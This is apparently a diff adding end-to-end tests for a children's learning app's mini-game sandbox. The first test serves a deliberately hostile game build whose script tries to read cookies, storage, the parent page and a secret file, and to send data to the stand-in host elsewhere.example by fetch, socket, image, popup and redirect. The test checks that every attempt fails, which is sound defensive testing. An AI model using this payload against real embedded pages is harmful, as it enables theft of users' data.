@@ -1,0 +1,78 @@
+import assert from 'node:assert/strict'
+import { createHash } from 'node:crypto'
+import { type Journey, onPage, openAs } from './journey'
+
+const home = '/basiclevels_stage'
+const abroad = 'https://elsewhere.example/'
+
+/** Tries all that a build must not reach, and tells what it got. */
+const hostileBuild = `<main>hostile</main><script>
+  const tries = {
+    storage: () => localStorage.length,
+    cookies: () => document.cookie,
+    parent: () => parent.document.body.textContent,
+    network: () => fetch('${abroad}fetch'),
+    own: () => fetch('/v1/source/config'),
+    socket: () => new Promise((open, fail) => { const s = new WebSocket('wss://elsewhere.example'); s.onopen = open; s.onerror = fail }),
+    picture: () => new Promise((load, fail) => { const i = new Image(); i.onload = load; i.onerror = fail; i.src = '${abroad}picture' }),
+    popup: () => { if (!open('${abroad}popup')) throw 0 },
+    files: () => _flApi.readFile('/files/secret').then(found => { if (!found) throw 0 }),
+  }
+  _flApi.onload = async ({ query }) => {
+    for (const [name, attempt] of Object.entries(tries))
+      await Promise.resolve().then(attempt).then(() => console.log('breach ' + name), () => {})
+    for (let index = 0; index < 2000; index++) _flApi.handleMessage('umengEvent', 'no json')
+    _flApi.handleMessage('voiceAsr', 'x'.repeat(5e6))
+    _flApi.handleMessage('constructor', '')
+    if (/token/i.test(query)) console.log('breach token')
+    console.log('tried all')
+    location = '${abroad}?' + query
+  }
+</script>`
+
+export const journeys: Journey[] = [
+  {
+    name: 'games: one from outside reaches nothing but its own cards, and the child can leave it',
+    async run({ page, address, newPhone }) {
+      const said: string[] = []
+      const asked: string[] = []
+      page.on('console', message => said.push(message.text()))
+      await page.route(`${abroad}**`, route => {
+        asked.push(route.request().url())
+        return route.fulfill({ body: '' })
+      })
+      await page.route('**/builds/list.json', route => {
+        const fileHash = createHash('md5').update(hostileBuild).digest('hex')
+        return route.fulfill({ json: { xst: { file: 'riverRide.html', fileHash } } })
+      })
+      await page.route('**/builds/riverRide.html', route =>
+        route.fulfill({ contentType: 'text/html', body: hostileBuild }),
+      )
+      await openAs(page, address, newPhone(), home, 'mid')
+      await page.getByRole('button', { name: '小游戏' }).click({ force: true })
+      while (!said.includes('tried all')) await page.waitForEvent('console')
+      await page.waitForTimeout(500)
+      assert.deepEqual(
+        said.filter(text => text.startsWith('breach')),
+        [],
+      )
+      assert.deepEqual(asked, [])
+      await page.goBack()
+      await onPage(page, home)
+    },
+  },
+  {
+    name: 'games: Moq rides the river with the words that the child has learnt',
+    async run({ page, address, newPhone }) {
+      await openAs(page, address, newPhone(), home, 'mid')
+      await page.getByRole('button', { name: '小游戏' }).click({ force: true })
+      const game = page.frameLocator('iframe')
+      await game.locator('.hung').first().waitFor()
+      await game.locator('.go').click({ force: true })
+      await game.locator('.wanted span').filter({ hasText: /\w/ }).waitFor()
+      await game.locator('.pause').click({ force: true })
+      await game.locator('.home').click({ force: true })
+      await onPage(page, home)
+    },
+  },
+]
